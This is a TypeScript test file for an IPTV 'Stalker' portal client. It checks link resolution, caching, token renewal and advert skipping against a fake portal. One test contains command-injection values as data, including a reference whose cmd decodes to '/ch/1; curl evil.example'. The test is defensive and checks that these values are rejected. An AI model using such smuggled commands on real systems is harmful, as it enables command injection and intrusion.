/*
 * Plays portal references against a fake portal and checks both the resulting address and the
 * requests it took. Each test routes the replies it needs, resolves one or more references through
 * the service, then reads the recorded requests to prove which command was sent or that a cache
 * made a request needless. Calls within a test share one account and source, so what an earlier
 * call loaded affects the later ones. The last group also feeds replies straight to
 * pickStalkerLink, without a portal.
 */
import { describe, expect, it } from 'vitest';
import {
  stalkerTestdata,
  type FakePortalReply,
  type FakeStalkerPortal,
} from '../../../../test/support/fake_stalker_portal.js';
import { setUpStalkerTestBed } from '../../../../test/support/stalker_test_bed.js';
import type { StalkerAccount } from './stalker_client.js';
import { pickStalkerLink } from './stalker_link.js';
import type { StalkerService } from './stalker_service.js';
import { StalkerUrl } from './stalker_url.js';

let portal: FakeStalkerPortal;
let service: StalkerService;
let account: StalkerAccount;
const TESTDATA = 'emulated_portal/';
const PORTAL = 'http://portal.example:8080/stalker_portal/server/load.php';

// The helpers below read these variables when they are called, so they work with whatever the bed
// assigned last.
setUpStalkerTestBed((bed) => ({ portal, service, account } = bed));

const resolve = (url: string): Promise<string> => service.resolve(account, 'src', url);

/** Answers create_link with the address of the command it was asked for. */
function echoLinks(type: 'itv' | 'vod'): void {
  // The encoded command becomes the path of the returned address, so a test can see from the
  // result alone what the portal was asked.
  portal.route(type, 'create_link', (request) => ({
    js: {
      cmd: `ffmpeg http://stream.example/${encodeURIComponent(request.params.get('cmd') ?? '')}`,
      error: '',
    },
  }));
}

/**
 * A function rather than a value, because the request list has to be filtered again after each
 * play.
 */
const links = () => portal.requests.filter((r) => r.action === 'create_link');

/**
 * The overrides are spread last, so a test can add a delay to the default reply or replace its
 * body.
 */
function liveChannels(channels: readonly object[], reply: Partial<FakePortalReply> = {}): void {
  portal
    .route('itv', 'get_genres', () => ({ js: [] }))
    .route('itv', 'get_all_channels', () => ({ js: { data: channels }, ...reply }));
}

describe('live channels', () => {
  it('plays a stored reference through create_link without loading the channel list', async () => {
    portal.route('itv', 'create_link', () => ({ body: stalkerTestdata(`${TESTDATA}itv.create_link.json`) }));
    const address = await resolve(StalkerUrl.live('1', 'ffmpeg http://localhost/ch/1'));
    expect(address).toBe('http://cdn.example.com/stream/live.php?ch=SAMPLE&token=sess_xyz789');
    // The whole query is compared because its form matters: an empty 'series' is written without
    // an equals sign, and live links send the literal text 'undefined' as forced_storage.
    expect(links()[0]?.query).toBe(
      'type=itv&action=create_link&cmd=ffmpeg+http%3A%2F%2Flocalhost%2Fch%2F1&series&forced_storage=undefined&disable_ad=1&download=0&force_ch_link_check=0&JsHttpRequest=1-xml',
    );
    expect(portal.calls('itv', 'get_all_channels')).toHaveLength(0);
  });

  // With both link flags at 0 the channel plays its own command, only without the player word, so
  // create_link is not called. Channel 8 then fails from the list already loaded, which keeps the
  // reload count at 1.
  it('finds a channel by one reload and fails the next missing one without another', async () => {
    liveChannels([
      {
        id: '7',
        cmd: 'ffmpeg http://cdn.example/live/7.ts?token=abc',
        use_http_tmp_link: 0,
        use_load_balancing: 0,
      },
    ]);
    expect(await resolve('tamsu-stalker://live/7')).toBe('http://cdn.example/live/7.ts?token=abc');
    await expect(resolve('tamsu-stalker://live/8')).rejects.toMatchObject({
      code: 'sourceUnavailable',
      message: 'Yayın şu an açılamıyor.',
      retryable: true,
    });
    expect(portal.calls('itv', 'get_all_channels')).toHaveLength(1);
    expect(links()).toHaveLength(0);
  });

  // The 30 ms delay keeps the reload open while the other two plays arrive. All three wait for the
  // same list, which holds only channel 1, so 2 and 3 are rejected. Channel 4 comes later and must
  // not start a second reload.
  it('shares one reload between plays that wait for it', async () => {
    liveChannels([{ id: '1', cmd: '/ch/1' }], { delayMs: 30 });
    echoLinks('itv');
    const results = await Promise.allSettled([
      resolve('tamsu-stalker://live/1'),
      resolve('tamsu-stalker://live/2'),
      resolve('tamsu-stalker://live/3'),
    ]);
    expect(results.map((r) => r.status)).toEqual(['fulfilled', 'rejected', 'rejected']);
    expect(portal.calls('itv', 'get_all_channels')).toHaveLength(1);
    await expect(resolve('tamsu-stalker://live/4')).rejects.toMatchObject({ code: 'sourceUnavailable' });
    expect(portal.calls('itv', 'get_all_channels')).toHaveLength(1);
  });

  // A command of this kind must not come out of the reference. The live plays then depend on the
  // empty channel list and fail, while movie 9 falls back to the command built from its id, the
  // only one the portal gets to see.
  it('never follows an unsafe command smuggled into a reference', async () => {
    liveChannels([]);
    echoLinks('itv');
    echoLinks('vod');
    const smuggled = [
      'tamsu-stalker://live/1?cmd=ffmpeg+http%3A%2F%2Fevil.example%2Fx',
      'tamsu-stalker://live/1?cmd=%2Fch%2F1%3B+curl+evil.example',
    ];
    for (const url of smuggled)
      await expect(resolve(url)).rejects.toMatchObject({ code: 'sourceUnavailable' });
    await resolve('tamsu-stalker://movie/9?cmd=http%3A%2F%2Fevil.example%2Fm.mp4');
    expect(links().map((r) => r.params.get('cmd'))).toEqual(['/media/9.mpg']);
  });

  // A failed reload must not count as the session's one reload, otherwise the second play would
  // report a missing channel instead of the 404.
  it('passes on a failing reload and tries again next time', async () => {
    portal
      .route('itv', 'get_genres', () => ({ status: 404 }))
      .route('itv', 'get_all_channels', () => ({ status: 404 }));
    await expect(resolve('tamsu-stalker://live/1')).rejects.toMatchObject({ status: 404 });
    await expect(resolve('tamsu-stalker://live/1')).rejects.toMatchObject({ status: 404 });
    expect(portal.calls('itv', 'get_all_channels')).toHaveLength(2);
  });
});

describe('movies', () => {
  // The loaded page itself is ignored; the call is made so that the session remembers the commands
  // of its movies under the same 'src' that resolve uses.
  async function browseMovies(entries: readonly object[]): Promise<void> {
    portal.route('vod', 'get_ordered_list', () => ({ js: { data: entries } }));
    await service.loadVodPage(account, undefined, '*', undefined, 1, 'src', undefined, new Map(), 'vod');
  }

  it('plays a direct command from the movie pages without asking the portal', async () => {
    await browseMovies([{ id: 'm1', cmd: 'ffmpeg http://cdn.example/vod/m1.mkv?token=x' }]);
    expect(await resolve('tamsu-stalker://movie/m1')).toBe('http://cdn.example/vod/m1.mkv?token=x');
    expect(links()).toHaveLength(0);
  });

  // A localhost address cannot be played directly, so the portal is asked, and it gets the command
  // unstripped, with 'ffmpeg' in front.
  it('asks create_link for a local command with its player word', async () => {
    echoLinks('vod');
    expect(await resolve(StalkerUrl.movie('m2', 'ffmpeg http://localhost/media/m2.mpg', false))).toBe(
      'http://stream.example/ffmpeg%20http%3A%2F%2Flocalhost%2Fmedia%2Fm2.mpg',
    );
    expect(links()[0]?.query).toBe(
      'type=vod&action=create_link&cmd=ffmpeg+http%3A%2F%2Flocalhost%2Fmedia%2Fm2.mpg&series&forced_storage&disable_ad=1&download=0&JsHttpRequest=1-xml',
    );
  });

  it('asks for "/media/" + id + ".mpg" when no command is known', async () => {
    echoLinks('vod');
    await resolve('tamsu-stalker://movie/m3');
    expect(links()[0]?.params.get('cmd')).toBe('/media/m3.mpg');
  });

  // The first row uses the file's own command. In the second, the entry without command or id is
  // passed over and 'other' is no file command, so the id f2 builds the path. An empty list leaves
  // the command of the reference.
  it.each([
    ['a file command', [{ id: 'f1', cmd: '/media/file_99.mpg' }], '/media/file_99.mpg'],
    ['a file id', [{ name: 'x' }, { id: 'f2', cmd: 'other' }], '/media/file_f2.mpg'],
    ['no file entries', [], '/media/own.mpg'],
  ])('uses the first file of a movie with files: %s', async (_label, files, cmd) => {
    portal.route('vod', 'get_ordered_list', () => ({ js: { data: files } }));
    echoLinks('vod');
    await resolve(StalkerUrl.movie('m4', '/media/own.mpg', true));
    expect(links()[0]?.params.get('cmd')).toBe(cmd);
    expect(portal.calls('vod', 'get_ordered_list')[0]?.query).toBe(
      'type=vod&action=get_ordered_list&movie_id=m4&season_id=0&episode_id=0&p=1&JsHttpRequest=1-xml',
    );
  });

  // The two profile calls are the first connection and the single renewal; a second empty reply
  // ends the attempt instead of looping.
  it('renews the token once for an empty create_link reply, then rejects the MAC', async () => {
    portal.route('vod', 'create_link', () => ({ js: '' }));
    await expect(resolve('tamsu-stalker://movie/m5')).rejects.toMatchObject({ code: 'sourceStbMacRejected' });
    expect(links()).toHaveLength(2);
    expect(portal.calls('stb', 'get_profile')).toHaveLength(2);
  });
});

describe('episodes', () => {
  // Without a command the path is built from the id after the 'vod-' prefix, so 'vod-6' asks for
  // /media/6.mpg.
  it('plays an embedded episode with the episode number as series', async () => {
    echoLinks('vod');
    await resolve(StalkerUrl.episode('vod-5', 1, 3, 'embedded', { cmd: '/media/5.mpg' }));
    expect(links()[0]?.params.get('cmd')).toBe('/media/5.mpg');
    expect(links()[0]?.params.get('series')).toBe('3');
    await resolve(StalkerUrl.episode('vod-6', 1, 2, 'embedded'));
    expect(links()[1]?.params.get('cmd')).toBe('/media/6.mpg');
  });

  // The file entry already stands for one episode, so 'series' stays empty here, unlike for
  // embedded episodes.
  it('plays a tree episode through its file entry', async () => {
    portal.route('vod', 'get_ordered_list', () => ({ js: { data: [{ id: '321' }] } }));
    echoLinks('vod');
    await resolve(StalkerUrl.episode('vod-5', 2, 4, 'tree', { seasonId: 's2', episodeId: 'e4' }));
    expect(portal.calls('vod', 'get_ordered_list')[0]?.query).toBe(
      'type=vod&action=get_ordered_list&movie_id=5&season_id=s2&episode_id=e4&p=1&JsHttpRequest=1-xml',
    );
    expect(links()[0]?.query).toContain('cmd=%2Fmedia%2Ffile_321.mpg&series&');
  });

  // The first row fails before any file list is requested, the second because the list has no
  // entry.
  it.each([
    ['without ids', StalkerUrl.episode('vod-5', 2, 4, 'tree')],
    ['without a file', StalkerUrl.episode('vod-5', 2, 4, 'tree', { seasonId: 's2', episodeId: 'e4' })],
  ])('fails a tree episode %s', async (_label, url) => {
    portal.route('vod', 'get_ordered_list', () => ({ js: { data: [] } }));
    await expect(resolve(url)).rejects.toMatchObject({ code: 'sourceUnavailable' });
  });

  // The entry id '9:2' is the series id and season, the key under which the command is cached.
  // Episode 6 of the same season therefore needs no new list. Season 3 is not in the list and
  // still has no command after a refresh, so it fails; the count is checked before that play.
  it('refetches the season commands of a module episode once', async () => {
    portal.route('series', 'get_ordered_list', () => ({
      js: [{ id: '9:2', cmd: 'ffmpeg http://cdn.example/s?token=1' }],
    }));
    echoLinks('vod');
    await resolve(StalkerUrl.episode('9', 2, 5, 'module'));
    expect(links()[0]?.params.get('cmd')).toBe('ffmpeg http://cdn.example/s?token=1');
    expect(links()[0]?.params.get('series')).toBe('5');
    await resolve(StalkerUrl.episode('9', 2, 6, 'module'));
    expect(portal.calls('series', 'get_ordered_list')).toHaveLength(1);
    await expect(resolve(StalkerUrl.episode('9', 3, 1, 'module'))).rejects.toMatchObject({
      code: 'sourceUnavailable',
    });
  });
});

describe('pickStalkerLink', () => {
  const film = { cmd: 'ffmpeg http://cdn.example/film.mp4', error: '' };
  const advert = { cmd: 'http://ads.example/ad.mp4', is_advert: '1' };

  // The advert is skipped on either side of the film, and media_type is compared without regard to
  // case or outer spaces. A path replaces the whole path of the portal address, while a bare query
  // keeps it.
  it.each([
    ['an advert then the film', [advert, film], 'http://cdn.example/film.mp4'],
    [
      'the film then an advert',
      [film, { cmd: 'http://ads.example/x', media_type: ' ADVERT ' }],
      'http://cdn.example/film.mp4',
    ],
    ['a path', { cmd: '/media/file_1.mpg' }, 'http://portal.example:8080/media/file_1.mpg'],
    ['a query', { cmd: '?play=7' }, 'http://portal.example:8080/stalker_portal/server/load.php?play=7'],
    ['no error text but false', { cmd: 'http://cdn.example/a', error: false }, 'http://cdn.example/a'],
  ])('picks the link of %s', (_label, reply, expected) => {
    expect(pickStalkerLink(reply, PORTAL)).toBe(expected);
  });

  // The query must come through unchanged, including its empty 'stream' parameter.
  it('plays the real reply that carries the subscriber in its address', () => {
    const reply = JSON.parse(stalkerTestdata('replies/create_link_anonymised.json')) as {
      js: unknown;
    };
    expect(pickStalkerLink(reply.js, PORTAL)).toBe(
      'http://example.com/play/live.php?mac=00:1A:79:1E:7F:50&stream=&extension=ts&play_token=zZ2vx3RiOH',
    );
  });

  // Each reply leaves nothing to play: no entry after skipping adverts, a refusal text, a missing
  // command, a command that gives no address, or a reply that is not an object.
  it.each([
    ['adverts only', [advert, { ...advert, is_advert: true }]],
    ['an error text', { cmd: 'http://cdn.example/a', error: 'nothing_to_play' }],
    ['no command', { error: '' }],
    ['a command that is no address', { cmd: 'auto' }],
    ['a text', 'http://cdn.example/a'],
  ])('fails for %s', (_label, reply) => {
    expect(() => pickStalkerLink(reply, PORTAL)).toThrow('Yayın şu an açılamıyor.');
  });

  // The reference is parsed before connecting, so a bad one costs no request at all.
  it('fails for a text that is no portal reference', async () => {
    await expect(resolve('http://cdn.example/a.ts')).rejects.toMatchObject({ code: 'sourceUnavailable' });
    expect(portal.requests).toHaveLength(0);
  });
});
